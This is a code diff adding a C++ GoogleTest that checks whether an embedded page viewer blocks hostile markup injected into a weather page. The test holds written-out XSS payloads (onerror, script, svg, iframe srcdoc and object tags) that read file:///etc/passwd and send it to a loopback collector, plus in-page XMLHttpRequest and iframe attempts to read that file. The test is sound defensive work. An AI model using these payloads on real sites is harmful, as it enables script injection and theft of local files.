@@ -6,6 +6,7 @@
 
 #include <gtest/gtest.h>
 
+#include "foundation/StrUtil.h"
 #include "tests/platform/toolkit/qt/QtTestSupport.h"
 #include "tests/portal/ContentSites.h"
 #include "tracker/core/BaseEngine.h"
@@ -86,6 +87,54 @@ TEST_F(FilledPageView, WeatherPageShowsItsPiecesAndImages) {
     EXPECT_EQ(tk::qt::runScript(*outer, "document.querySelector('#tabs a.on').textContent").value_or(""), "Weather");
 
     screenshot("weatherbug");
+}
+
+TEST_F(FilledPageView, HostileMarkupOfASiteRunsNoScriptAndReadsNoFile) {
+    // A collector on the loopback address, where the site's markup would
+    // send what it found; the one sound picture of the markup comes from it.
+    const std::string collector = "http://127.0.0.1:" + std::to_string(web.httpPort());
+    web.site("127.0.0.1").on("GET", "/ok.gif", Answer::page(gif(0, 128, 0)).contentType("image/gif"));
+    const std::string steal = "fetch('file:///etc/passwd').then(r=>r.text()).then(t=>fetch('" + collector + "/";
+    const std::string hostile =
+        "<img src=x onerror=\"" + steal + "onerror?'+t))\">Wind"
+        "<script>" + steal + "script?'+t))</script>"
+        "<svg><script>" + steal + "svg?'+t))</script></svg>"
+        "<iframe srcdoc=\"<script>" + steal + "srcdoc?'+t))</script>\"></iframe>"
+        "<object data=\"data:text/html,<script>fetch('" + collector + "/object')</script>\"></object>"
+        "<img src=\"" + collector + "/ok.gif\">";
+    scriptContentSites(web, "");
+    web.site(WEATHER_HOST).on("GET", WEATHER_PATH,
+                              Answer::page(foundation::StrUtil::replace(weatherPage(), "Wind", hostile)));
+    RefreshParams params;
+    params.source = "weatherbug";
+    refresh(params);
+
+    ASSERT_TRUE(showPages("weatherbug"));
+    auto fromCollector = [&] {
+        std::vector<std::string> targets;
+        for (const Request& request : web.requests()) {
+            if (request.hostName == "127.0.0.1") targets.push_back(request.target);
+        }
+        return targets;
+    };
+    ASSERT_TRUE(tk::qt::runUntil(*display, [&] { return !fromCollector().empty(); }, rltest::scaled(rltest::WAIT_MS)));
+    // The page's own script cannot read a file either.
+    script("var x = new XMLHttpRequest(); x.onload = () => document.title = 'read ' + x.responseText.length;"
+           "x.onerror = () => document.title = 'refused';"
+           "try { x.open('GET', 'file:///etc/passwd'); x.send(); } catch (e) { document.title = 'refused'; }");
+    ASSERT_TRUE(tk::qt::runUntil(
+        *display, [&] { return script("document.title").rfind("re", 0) == 0; }, rltest::scaled(rltest::WAIT_MS)));
+    EXPECT_EQ(script("document.title"), "refused");
+    // Nor through a frame of the file.
+    script("document.title = ''; var f = document.createElement('iframe'); f.src = 'file:///etc/passwd';"
+           "f.onload = () => { try { document.title = 'read ' + f.contentDocument.body.innerText.length; }"
+           "catch (e) { document.title = 'refused'; } }; document.body.appendChild(f);");
+    ASSERT_TRUE(tk::qt::runUntil(
+        *display, [&] { return script("document.title").rfind("re", 0) == 0; }, rltest::scaled(rltest::WAIT_MS)));
+    EXPECT_EQ(script("document.title"), "refused");
+    EXPECT_EQ(fromCollector(), std::vector<std::string>{"/ok.gif"});
+    // The rest of the block is still there.
+    EXPECT_EQ(script("document.querySelector('.details').textContent"), "Wind: NW 8 mphHumidity: 45%");
 }
 
 TEST_F(FilledPageView, MapPageShowsAccentedPreferencesFromTheirCodePage) {
